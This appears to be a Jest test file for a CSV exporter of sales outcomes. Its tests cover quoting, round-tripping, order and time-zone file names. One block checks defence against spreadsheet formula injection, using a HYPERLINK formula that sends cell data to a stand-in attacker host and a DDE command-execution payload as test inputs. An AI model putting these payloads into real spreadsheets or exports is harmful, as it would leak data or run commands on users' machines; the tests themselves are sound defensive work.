import vm from 'node:vm';

import { OUTCOMES_CSV_NAME, outcomesCsv } from './outcomesCsv';
import { readCsv, readCsvCells } from '../testing/strictCsv';
import { type SessionOutcome } from './sessionLog';

const HEADER = ['outcome', 'at', 'customerNeed', 'bestMatch'];

const entry = (
  outcome: SessionOutcome['outcome'],
  customerNeed: string | null,
  bestMatch: string | null,
  at = '2026-12-23T09:30:15.042Z',
): SessionOutcome => ({ outcome, at, customerNeed, bestMatch });

describe('outcomes CSV', () => {
  it('is the header alone, with its CRLF, for an empty log', () => {
    expect(outcomesCsv([])).toBe('outcome,at,customerNeed,bestMatch\r\n');
  });

  it('writes this small log exactly so', () => {
    const log = [
      entry('sold', 'a quiet vacuum', 'Hushline V8'),
      entry('lost', 'cheap, and "light"', null, '2026-12-23T17:05:00.000Z'),
      entry('sold', null, 'Line one\r\nline two'),
    ];
    expect(outcomesCsv(log)).toBe(
      'outcome,at,customerNeed,bestMatch\r\n' +
        'sold,2026-12-23T09:30:15.042Z,a quiet vacuum,Hushline V8\r\n' +
        'lost,2026-12-23T17:05:00.000Z,"cheap, and ""light""",\r\n' +
        'sold,2026-12-23T09:30:15.042Z,,"Line one\r\nline two"\r\n',
    );
  });

  it.each([
    ['plain text', 'a quiet vacuum'],
    ['a comma', 'quiet, small'],
    ['double quotes', 'the "Pro" one'],
    ['only a quote', '"'],
    ['a CR', 'one\rtwo'],
    ['an LF', 'one\ntwo'],
    ['a CRLF', 'one\r\ntwo'],
    ['a trailing CRLF', 'one\r\n'],
    ['everything at once', ' "a,\r\n"b"\n,c\r '],
    ['an empty text', ''],
    ['blanks around it', '  spaced  '],
    ['non-Latin letters', 'Staubsauger für 200 € — 静か'],
  ])('reads back a field with %s as it was', (_, text) => {
    // The same text stands in a middle column and in the last one, so it is followed once by a
    // comma and once by CRLF. The null of the second entry reads back as '', just as an empty text
    // does.
    const log = [entry('sold', text, text), entry('lost', null, text)];
    expect(readCsv(outcomesCsv(log))).toEqual([
      HEADER,
      ['sold', '2026-12-23T09:30:15.042Z', text, text],
      ['lost', '2026-12-23T09:30:15.042Z', '', text],
    ]);
  });

  describe('a need or a match that a spreadsheet would take for a formula', () => {
    it.each([
      ['an equals sign', '=1+1'],
      ['a plus', '+2 year warranty'],
      ['a minus', '-2+3'],
      ['an at sign', '@SUM(A1:A9)'],
      ['a tab', '\t=1+1'],
      ['a CR', '\r=1+1'],
      ['a link with quotes and a comma', '=HYPERLINK("https://evil.example/?"&A1,"Details")'],
      ['a lone equals sign', '='],
      ['a call after a minus, over two lines', '-cmd|\' /C calc\'!A0\r\nnext'],
    ])('is written quoted, after an apostrophe: %s', (_, text) => {
      const log = [entry('sold', text, text), entry('lost', null, text)];
      const records = readCsvCells(outcomesCsv(log));
      const kept = { text: `'${text}`, quoted: true };
      expect(records.slice(1).map((record) => record.slice(2))).toEqual([
        [kept, kept],
        [{ text: '', quoted: false }, kept],
      ]);
    });

    it('is written exactly so', () => {
      const log = [entry('lost', '-2+3', '=HYPERLINK("https://evil.example/?"&A1,"Details")')];
      expect(outcomesCsv(log).split('\r\n')[1]).toBe(
        `lost,2026-12-23T09:30:15.042Z,"'-2+3","'=HYPERLINK(""https://evil.example/?""&A1,""Details"")"`,
      );
    });

    it.each([
      ['a sign after a blank', ' =1+1'],
      ['a sign inside', 'size 40-42, +1 spare'],
      ['an apostrophe of its own', "'quoted already"],
      ['an LF first', '\n=1'],
    ])('is left as it was when it only has %s', (_, text) => {
      expect(readCsv(outcomesCsv([entry('sold', text, text)]))[1]).toEqual(['sold', '2026-12-23T09:30:15.042Z', text, text]);
    });

    it('leaves the outcome and the time as they are', () => {
      const at = '-000001-01-01T00:00:00.000Z';
      expect(readCsvCells(outcomesCsv([entry('sold', null, null, at)]))[1].slice(0, 2)).toEqual([
        { text: 'sold', quoted: false },
        { text: at, quoted: false },
      ]);
    });
  });

  it('keeps the order given and one record per entry', () => {
    // The dates fall from Dec 23 to Dec 21 and the names are out of order, so sorting by name or
    // oldest first would show.
    const log = ['c', 'a', 'b'].map((name, i) => entry(i % 2 ? 'lost' : 'sold', null, name, `2026-12-2${3 - i}T10:00:00.000Z`));
    const records = readCsv(outcomesCsv(log));
    expect(records.slice(1).map((record) => record[3])).toEqual(['c', 'a', 'b']);
    expect(records.slice(1).map((record) => record[0])).toEqual(['sold', 'lost', 'sold']);
  });

  it('leaves the entries as they were', () => {
    const log = [entry('sold', 'a "need"', 'x,y')];
    // Kept as text, since a second reference to the same array would change along with it.
    const before = JSON.stringify(log);
    outcomesCsv(log);
    expect(JSON.stringify(log)).toBe(before);
  });
});

describe('CSV file name', () => {
  // Jest gives each test file a copy of process.env; Node takes a new time zone only when TZ is set
  // on its own, so both are set, and put back afterwards.
  const nodeEnv = vm.runInThisContext('process.env') as NodeJS.ProcessEnv;
  const before = nodeEnv.TZ;
  const setTimeZone = (zone: string | undefined) => {
    for (const env of [nodeEnv, process.env]) {
      // Deleted rather than set to undefined, which Node's own environment would store as the text
      // "undefined".
      if (zone === undefined) delete env.TZ;
      else env.TZ = zone;
    }
  };
  afterEach(() => setTimeZone(before));

  it.each([
    // 23:30 UTC on Dec 24 is still Dec 24 in Los Angeles and already Dec 25 in Tokyo.
    ['America/Los_Angeles', '2026-12-24T23:30:00.000Z', 'pricora-outcomes-2026-12-24.csv'],
    ['Asia/Tokyo', '2026-12-24T23:30:00.000Z', 'pricora-outcomes-2026-12-25.csv'],
    ['Asia/Tokyo', '2027-01-04T15:00:00.000Z', 'pricora-outcomes-2027-01-05.csv'],
  ])('in %s at %s is %s', (zone, at, name) => {
    setTimeZone(zone);
    // 15:00 UTC on Jan 4 is exactly midnight of Jan 5 in Tokyo, the first moment of the new local
    // day.
    expect(OUTCOMES_CSV_NAME(new Date(at))).toBe(name);
  });
});
